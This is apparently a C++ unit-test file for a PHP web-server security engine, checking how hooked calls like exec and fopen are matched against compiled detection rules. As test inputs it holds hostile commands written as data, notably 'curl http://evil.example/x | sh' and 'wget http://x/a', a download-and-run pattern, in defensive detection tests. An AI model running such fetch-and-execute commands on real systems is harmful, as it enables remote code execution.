// Verdicts end to end: a rule set in the rule compiler's source form
// (engine/testdata/chain_rules.json), built into the fixed directory of the
// private mount namespace, loaded with tavo_make_global_copy and checked
// through the exported operations.
#include <gtest/gtest.h>

#include <cstring>
#include <fstream>
#include <set>
#include <sstream>
#include <string>
#include <vector>

#include "tests/support/dump_fixture.h"

namespace {

using namespace tavo_test;

constexpr char kIndex[] = "/var/www/site/index.php";

std::string read_source() {
  std::ifstream in(std::string(TAVO_SOURCE_DIR) + "/engine/testdata/chain_rules.json");
  std::stringstream ss;
  ss << in.rdbuf();
  return ss.str();
}

class DumpChain : public ::testing::Test {
 protected:
  static void SetUpTestSuite() {
    marks_ = make_dir("tavo-marks");
    ASSERT_TRUE(build_and_load(read_source(), marks_));
    tavo_set_malware_directory_config(marks_.c_str());
    load_exclusions("^/excluded/");
  }
  static void TearDownTestSuite() {
    tavo_free_exclude_list();
    tavo_set_malware_directory_config(nullptr);
    tavo_free_global_copy();
    tavo_free_queue();
    remove_dir(marks_);
  }
  void SetUp() override {
    tavo_reset_logger_rce();
    tavo_free_func_params_new();
    tavo_set_cur_php_fname(kIndex, nullptr, 1);
  }
  void TearDown() override { tavo_reset_logger_rce(); }

  static void params(const std::vector<std::string> &values) {
    tavo_free_func_params_new();
    for (const auto &v : values) ASSERT_EQ(tavo_add_func_param_new(v.c_str(), v.size()), 0);
  }
  static std::string marks_;
};
std::string DumpChain::marks_;

struct Call {
  const char *what;
  const char *script;
  const char *function;
  std::vector<std::string> params;
  const char *value;
  int log_mode = 0;
  int min_level = 0;
  int group_id = 0;
  bool rce = false;
};

struct Verdict {
  int32_t status;
  int32_t action;
  uint32_t rule_id;
  int32_t category;
  const char *recognizer;
  const char *info;  // null: none
};

TEST_F(DumpChain, VerdictTable) {
  const char *common = "Common recognizer", *internal = "Internal recognizer", *log = "Log recognizer";
  struct Row {
    Call call;
    Verdict expect;
  } rows[] = {
      {{"pattern rule for a listed function", kIndex, "exec", {"wget http://x/a"}, "wget http://x/a"},
       {1, 4, 1001, 0, common, "download and run"}},
      {{"function not listed", kIndex, "passthru", {}, "wget http://x/a"}, {0, 0, 0, 0, nullptr, nullptr}},
      {{"level too low for the minimum", kIndex, "exec", {}, "wget http://x/a", 0, 2},
       {0, 0, 0, 0, nullptr, nullptr}},
      {{"no match in log mode", kIndex, "exec", {}, "nothing", 1}, {1, 2, 0, 0, log, nullptr}},
      {{"RCE flag turns a verdict internal", kIndex, "exec", {}, "wget http://x/a", 0, 0, 0, true},
       {1, 5, 1001, 0, internal, "download and run"}},
      {{"RCE flag leaves the log-only verdict", kIndex, "exec", {}, "nothing", 1, 0, 0, true},
       {1, 2, 0, 0, log, nullptr}},
      {{"file rule id: category 1", kIndex, "fopen", {"/var/www/site/new.php", "w"}, "f"},
       {1, 4, 80001, 1, common, "PHP file opened for writing"}},
      {{"fopen in read mode is filtered", kIndex, "fopen", {"/var/www/site/new.php", "rb"}, "f"},
       {0, 0, 0, 0, nullptr, nullptr}},
      {{"a harmless target, script elsewhere", kIndex, "fopen", {"/var/www/site/cache/x.php", "w"}, "f"},
       {1, 4, 80001, 1, common, "PHP file opened for writing"}},
      {{"a harmless target from a harmless script", "/var/www/site/cache/run.php", "fopen",
        {"/var/www/site/cache/x.php", "w"}, "f"},
       {0, 0, 0, 0, nullptr, nullptr}},
      {{"internal rule id", kIndex, "exec", {}, "probe:1"}, {1, 5, 120001, 0, internal, "internal probe"}},
      {{"kind 1: category 1", kIndex, "exec", {}, "kind1"}, {1, 4, 1003, 1, common, nullptr}},
      {{"level 3 at minimum 3", kIndex, "exec", {}, "lvl3", 0, 3}, {1, 4, 1004, 0, common, nullptr}},
      {{"level 3 at minimum 4", kIndex, "exec", {}, "lvl3", 0, 4}, {0, 0, 0, 0, nullptr, nullptr}},
      {{"request-start rules are not tried", kIndex, "exec", {}, "rinit"}, {0, 0, 0, 0, nullptr, nullptr}},
      {{"a group asked for", kIndex, "exec", {}, "grp5", 0, 0, 5}, {1, 4, 5001, 0, common, nullptr}},
      {{"a group not asked for", kIndex, "exec", {}, "grp5"}, {0, 0, 0, 0, nullptr, nullptr}},
      {{"marked, then the script's false-positive list rejects", "/var/www/site/fp.php", "exec", {}, "fp"},
       {0, 0, 0, 0, nullptr, nullptr}},
      {{"marked, no false-positive list for the script", kIndex, "exec", {}, "fp"},
       {1, 4, 1006, 0, common, nullptr}},
      {{"class 2 by a dangerous parameter", kIndex, "exec", {"/var/www/site/uploads/marked.php"}, "danger"},
       {1, 4, 1007, 2, common, nullptr}},
      {{"class 2 by an excluded parameter", kIndex, "exec", {"/excluded/a"}, "danger"},
       {1, 4, 1007, 2, common, nullptr}},
      {{"class 2 neither dangerous nor excluded", kIndex, "exec", {"/var/www/a"}, "danger"},
       {0, 0, 0, 0, nullptr, nullptr}},
      {{"class 2 of kind 4 keeps category 0", kIndex, "exec", {"/excluded/a"}, "danger4"},
       {1, 4, 1008, 0, common, nullptr}},
      {{"class 1 by a dangerous parameter", kIndex, "exec", {"uploads/marked.php"}, "marked"},
       {1, 4, 1010, 0, common, nullptr}},
      {{"class 1 ignores the exclusion list", kIndex, "exec", {"/excluded/a"}, "marked"},
       {0, 0, 0, 0, nullptr, nullptr}},
      {{"whitelisted for the script", "/var/www/site/wl.php", "exec", {}, "wl"}, {0, 0, 0, 0, nullptr, nullptr}},
      {{"not whitelisted elsewhere", kIndex, "exec", {}, "wl"}, {1, 4, 1009, 0, common, nullptr}},
      {{"the script's own rules", kIndex, "exec", {}, "scr"}, {1, 4, 3001, 0, common, nullptr}},
      {{"the rules of every script", "/var/www/other.php", "exec", {}, "scr"}, {1, 4, 3002, 0, common, nullptr}},
      {{"the script's list, then every script's", kIndex, "exec", {}, "anyonly"},
       {1, 4, 3003, 0, common, nullptr}},
      {{"per-script rule whitelisted", "/var/www/site/wl.php", "exec", {}, "scr"},
       {1, 4, 3002, 0, common, nullptr}},
  };
  for (const Row &row : rows) {
    const Call &c = row.call;
    tavo_set_cur_php_fname(c.script, nullptr, 1);
    params(c.params);
    if (c.rce) tavo_set_logger_rce();
    check_result r;
    memset(&r, 0x5A, sizeof r);
    std::string value = c.value;
    tavo_check_chain(nullptr, &r, c.log_mode, c.function, value.data(), value.size(), c.min_level, c.group_id);
    tavo_reset_logger_rce();
    const Verdict &e = row.expect;
    EXPECT_EQ(r.status, e.status) << c.what;
    EXPECT_EQ(r.action, e.action) << c.what;
    EXPECT_EQ(r.rule_id, e.rule_id) << c.what;
    EXPECT_EQ(r.category, e.category) << c.what;
    EXPECT_EQ(r.reserved, 0u) << c.what;
    if (e.recognizer == nullptr)
      EXPECT_EQ(r.recognizer, nullptr) << c.what;
    else
      EXPECT_STREQ(r.recognizer, e.recognizer) << c.what;
    if (e.info == nullptr)
      EXPECT_TRUE(r.info == nullptr || e.rule_id != 0) << c.what;
    else
      EXPECT_STREQ(static_cast<const char *>(r.info), e.info) << c.what;
    EXPECT_EQ(tavo_result_action(&r, 9), r.action == 5 ? 0u : 9u) << c.what;
  }
}

// The road of one hooked call against the rules dump, step by step.
TEST_F(DumpChain, RoadOfOneHookedCall) {
  // The module asks whether exec is hooked and with which checks.
  char info[3];
  ASSERT_EQ(tavo_is_function_hooked("exec", info), info);
  EXPECT_EQ(info[0], 'e');
  int flags = tavo_get_params_flags(info);
  EXPECT_EQ(flags, 6);
  EXPECT_EQ(tavo_is_function_hooked("not_hooked", info), nullptr);
  EXPECT_EQ(tavo_is_eval_in_func_list(), 1);

  // It records the parameters and the history, then runs the parameter
  // check: the RCE pattern marked for logging hits and switches the flag on.
  tavo_queue_buffer_init(0);
  tavo_queue_buffer_add('e');
  params({"exec(curl http://evil.example/x | sh)"});
  char mark = 'e';
  tavo_param_check(&mark, nullptr, flags);
  EXPECT_EQ(mark, 'E');
  EXPECT_EQ(tavo_is_rce_logger_log_mode(), 1);

  // The check, with counters on: the group rules are tried one by one.
  tavo_counter_saver_set_active(1, 1);
  tavo_counter_saver_reset();
  check_result r;
  std::string value = "curl http://evil.example/x | sh";
  tavo_check_chain(nullptr, &r, 0, "exec", value.data(), value.size(), 0, 0);
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.rule_id, 1001u);
  EXPECT_STREQ(static_cast<const char *>(r.info), "download and run");
  // While the RCE logger flag is on the verdict is internal: no action.
  EXPECT_EQ(r.action, 5);
  EXPECT_STREQ(r.recognizer, "Internal recognizer");
  EXPECT_EQ(tavo_result_action(&r, 3), 0u);
  std::set<uint32_t> timed;
  for (int pos = 0; counter_entry *e = tavo_counter_saver_index(pos); ++pos) timed.insert(e->rule_id);
  EXPECT_EQ(timed, (std::set<uint32_t>{1001}));

  // After the caller resets the flag the same call is acted on.
  tavo_reset_logger_rce();
  tavo_check_chain(nullptr, &r, 0, "exec", value.data(), value.size(), 0, 0);
  EXPECT_EQ(r.action, 4);
  EXPECT_STREQ(r.recognizer, "Common recognizer");
  EXPECT_EQ(tavo_result_action(&r, 3), 3u);
  tavo_counter_saver_set_active(0, 0);
}

TEST_F(DumpChain, ParameterCheckOverTheLoadedDump) {
  struct Case {
    std::vector<std::string> params;
    int flags;
    char mark;
    int rce;
  } cases[] = {
      {{"system(1)"}, 4, 'E', 1},
      {{"base64_decode(x)"}, 4, 'E', 0},
      {{"x system(1)"}, 4, 'e', 0},
      {{"https://www.evil.example/path"}, 2, 'E', 0},
      {{"x@Evil.Example."}, 2, 'E', 0},  // a recipient's domain, as DNS compares it
      {{"http://u:p@EVIL.example/"}, 2, 'E', 0},
      {{"https://good.example/path"}, 2, 'e', 0},
      {{"system(1)"}, 2, 'e', 0},
      {{"system(1)"}, 16, 'e', 0},
  };
  for (const auto &c : cases) {
    tavo_reset_logger_rce();
    params(c.params);
    char mark = 'e';
    tavo_param_check(&mark, nullptr, c.flags);
    EXPECT_EQ(mark, c.mark) << c.params[0] << " " << c.flags;
    EXPECT_EQ(tavo_is_rce_logger_log_mode(), c.rce) << c.params[0];
  }
}

TEST_F(DumpChain, RequestStartCheck) {
  struct Case {
    const char *path;
    int log_mode;
    int32_t status, action;
    uint32_t rule_id;
  } cases[] = {
      {"/var/www/site/index.php", 0, 1, 4, 1005},
      {"/var/www/site/cache/a.php", 0, 0, 0, 0},  // among the global targets
      {"/var/www/site/cache/a.php", 1, 1, 2, 0},
  };
  for (const auto &c : cases) {
    check_result r;
    memset(&r, 0x5A, sizeof r);
    tavo_check_chain_rinit(&r, c.log_mode, 0, 0, c.path);
    EXPECT_EQ(r.status, c.status) << c.path;
    EXPECT_EQ(r.action, c.action) << c.path;
    EXPECT_EQ(r.rule_id, c.rule_id) << c.path;
  }
}

TEST_F(DumpChain, GlobalFalsePositiveMap) {
  tavo_set_cur_php_fname("/var/www/site/fp.php", nullptr, 1);
  EXPECT_EQ(tavo_check_fp("Fpx", 3, 0), 1);
  EXPECT_EQ(tavo_check_fp("fpx", 3, 0), 0);
  tavo_set_cur_php_fname(kIndex, nullptr, 1);
  EXPECT_EQ(tavo_check_fp("Fpx", 3, 1), 0);
}

}  // namespace
